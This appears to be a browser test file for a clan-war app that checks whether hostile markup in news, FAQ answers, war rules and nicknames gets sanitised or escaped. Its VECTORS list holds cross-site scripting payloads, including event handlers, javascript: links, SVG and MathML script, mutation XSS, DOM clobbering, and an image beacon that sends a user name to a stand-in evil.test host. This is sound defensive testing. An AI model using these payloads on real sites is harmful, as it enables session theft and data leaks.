/*
 * Puts hostile markup wherever the app shows text written by others, namely news, answers, war
 * rules and nicknames, and checks in a real browser that none of it runs. The setup stores all of
 * it once, and the tests share that clan and war. Each test opens a page fitted with a trap that
 * the markup calls if it gets to run. For rich text, provoke then hovers and clicks, and
 * expectNothingRan reads the trap, the requests made and the elements left. Nicknames must instead
 * appear letter for letter.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { parseContentFile } from '../server/src/content/contentFile.js';
import { publishContent } from '../server/src/content/publish.js';
import { call } from '../server/test/helper.js';
import { makeClan, type FixtureClan } from '../server/test/clanFixture.js';
import { warClient } from '../server/src/war/testKit.js';
import { openApp, startSession, type Session } from './helper.js';

// Vectors written for this app, one or more per category; each calls the trap with its own name if it runs.
const run = (name: string) => `window.__trap('${name}')`;
/**
 * Pairs of category and markup. The classes v-bold and v-web are what provoke and expectNothingRan
 * look for. The harmless entry stays first, because some later ones leave tags open and can change
 * how the text after them is parsed.
 */
const VECTORS: [string, string][] = [
  ['harmless markup', '<b class="v-bold">Bold stays</b> <a class="v-web" href="https://example.org/guide">guide</a>'],
  ['event handler', `<img src="x" onerror="${run('onerror')}"><b onmouseover="${run('hover')}">b</b>`],
  ['autofocus handler', `<input autofocus onfocus="${run('focus')}"><details open ontoggle="${run('toggle')}">`],
  ['javascript: link', `<a class="v-js" href="javascript:${run('js-link')}">js</a>`],
  ['data: link', `<a class="v-data" href="data:text/html,<script>parent.__trap('data')</script>">data</a>`],
  ['SVG', `<svg><script>${run('svg-script')}</script><animate onbegin="${run('svg-animate')}"/></svg>`],
  ['MathML', `<math><mtext><table><mglyph><style><img src=x onerror="${run('mathml')}">`],
  ['mutation', `<noscript><p title="</noscript><img src=x onerror=${run('mxss')}>">`],
  [
    'DOM clobbering',
    '<form id="__trap"></form><img name="__trap"><a id="sessionToken" href="https://evil.test/">x</a>',
  ],
  ['remote image', '<img class="v-remote" src="https://collector.evil.test/p.gif?u=leader">'],
];
const HOSTILE = VECTORS.map(([, markup]) => markup).join('\n');
/**
 * One string serves as stored nickname, option label and expected message. Its host differs from
 * the one in the vectors, so its requests can be told apart.
 */
const LINK_NICK = '<a href=https://e.vil>Tap here</a>';

let session: Session;
let clan: FixtureClan;
beforeAll(async () => {
  session = await startSession();
  const content = parseContentFile(
    JSON.stringify({
      news: [{ slug: 'xss', title: 'Hostile news', content: HOSTILE, date: '2025-01-01' }],
      faq: [{ slug: 'xss', ordine: 1, title: 'Hostile answer', body: HOSTILE }],
      videos: [],
    }),
    'xss.json',
  );
  await publishContent(session.server.app.db, session.server.app.dialect, content, { prune: true });
  clan = await makeClan(session.server, [1, 5, 5]);
  // A leader's war rules, and a member whose nickname is markup (plain text must stay text).
  await warClient(session.server).start(clan.members[0].token, { rules: HOSTILE, rulestop: 1 });
  // Written straight to the table, so that no check on the way in can alter the markup and only
  // its display is tested.
  await session.server.app.db
    .updateTable('users')
    .set({ cocname: `<img src=x onerror="${run('nickname')}">Mallory` })
    .where('id', '=', clan.members[1].id)
    .execute();
  await session.server.app.db
    .updateTable('users')
    .set({ cocname: LINK_NICK })
    .where('id', '=', clan.members[2].id)
    .execute();
});
afterAll(() => session.close());

/** A page with a trap that records any vector that runs, and every request that leaves our origin. */
async function trappedPage(token?: string): Promise<{ page: Page; outside: string[] }> {
  const page = await session.newPage();
  const outside: string[] = [];
  // As in a native build, no content policy stands behind the sanitiser: only it keeps the page safe.
  await page.route(`${session.server.url}/`, async (route) => {
    const response = await route.fetch();
    const headers = { ...response.headers() };
    delete headers['content-security-policy'];
    await route.fulfill({ response, headers });
  });
  // Registered before the page goes anywhere, so the first load is covered too. Data URLs are left
  // out because they reach no server.
  page.on('request', (request) => {
    if (!request.url().startsWith(session.server.url) && !request.url().startsWith('data:'))
      outside.push(request.url());
  });
  // The function runs inside the page ahead of the page's own scripts and cannot see variables of
  // the test, so token and user are handed over as its argument.
  await page.addInitScript(
    (signedIn) => {
      const ran: string[] = [];
      Object.defineProperty(window, '__trap', { value: (name: string) => ran.push(name), writable: false });
      Object.defineProperty(window, '__ran', { get: () => ran });
      // Runs again on each load, so a session the page already holds is left alone.
      if (signedIn && !localStorage.getItem('sessionToken')) {
        localStorage.setItem('sessionToken', signedIn.token);
        localStorage.setItem('app_user', signedIn.user);
      }
    },
    token
      ? {
          token,
          user: JSON.stringify(
            (await call<{ payload: unknown }>(`${session.server.api}/user`, { token })).body.payload,
          ),
        }
      : null,
  );
  return { page, outside };
}

async function provoke(page: Page, scope: string): Promise<void> {
  const area = page.locator(scope).first();
  await area.locator('.v-bold').first().waitFor();
  await area.hover();
  // Forced clicks skip the checks for visible and unobstructed links, and a failed click is
  // ignored: the verdict comes from expectNothingRan.
  for (const link of await area.locator('a').all()) await link.click({ force: true }).catch(() => undefined);
}

async function expectNothingRan(page: Page, outside: string[], scope: string): Promise<void> {
  const area = page.locator(scope).first();
  expect(await page.evaluate(() => (window as unknown as { __ran: string[] }).__ran)).toEqual([]);
  // The harmless link may lead to example.org, so the list need not be empty; it must only lack
  // the hosts used by the vectors.
  expect(outside.filter((url) => url.includes('evil.test'))).toEqual([]);
  // Images count only when they point at the remote host. One with the source x may remain, since
  // its handler is what matters.
  expect(await area.locator('img[src*="evil.test"], script, svg, math, form, input').count()).toBe(0);
  // Harmless markup stays.
  expect(await area.locator('b.v-bold').textContent()).toBe('Bold stays');
  expect(await area.locator('a.v-web').getAttribute('href')).toBe('https://example.org/guide');
  // An empty record proves something only while the trap is still in place; one vector reuses its
  // name as a form id and an image name to displace it.
  expect(await page.evaluate(() => typeof (window as unknown as { __trap: unknown }).__trap)).toBe('function');
}

describe('hostile markup in a real browser', () => {
  it.for([
    ['the news', '/app/news', '.news-item'],
    ['the questions', '/app/faq', '.faq-answer'],
  ])('runs nothing in %s', async ([, address, scope]) => {
    const { page, outside } = await trappedPage();
    await openApp(page, session.server, address);
    // An answer has to be opened by its question before provoke can find the markup in it.
    if (address === '/app/faq') await page.getByText('Hostile answer').click();
    await provoke(page, scope);
    await expectNothingRan(page, outside, scope);
  });

  it("runs nothing in a war's rules, and shows a nickname of markup as text", async () => {
    const { page, outside } = await trappedPage(clan.members[0].token);
    await openApp(page, session.server, '/app/war');
    await provoke(page, '.rules-card');
    await expectNothingRan(page, outside, '.rules-card');
    await openApp(page, session.server, '/app/clan');
    await page.getByText('Mallory', { exact: false }).first().waitFor();
    // Mallory would appear either way. The tag itself can be found as text only if it was escaped;
    // parsed as markup, it would be an image with no such text.
    expect(await page.getByText('<img src=x', { exact: false }).count()).toBeGreaterThan(0);
    expect(await page.evaluate(() => (window as unknown as { __ran: string[] }).__ran)).toEqual([]);
  });

  it("shows a nickname of markup as text in the panel's message of a reservation for that member", async () => {
    const { page, outside } = await trappedPage(clan.members[0].token);
    await openApp(page, session.server, '/app/war');
    await page.locator('.enemy-card[data-nr="5"]').click();
    const panel = page.locator('ion-modal.enemy-panel-modal');
    await panel.getByText('Enemy Nr. 5').first().waitFor();
    await panel.locator('.panel-reserve-for select').selectOption({ label: LINK_NICK });
    await panel.locator('.panel-reserve-for-button').click();
    // Had the nickname been parsed as markup, the message would read "Enemy Nr. 5 reserved for Tap
    // here" and this wait would time out.
    await panel.locator('.panel-message', { hasText: `Enemy Nr. 5 reserved for ${LINK_NICK}` }).waitFor();
    expect(await panel.locator('.panel-message a').count()).toBe(0);
    expect(outside.filter((url) => url.includes('e.vil'))).toEqual([]);
  });
});
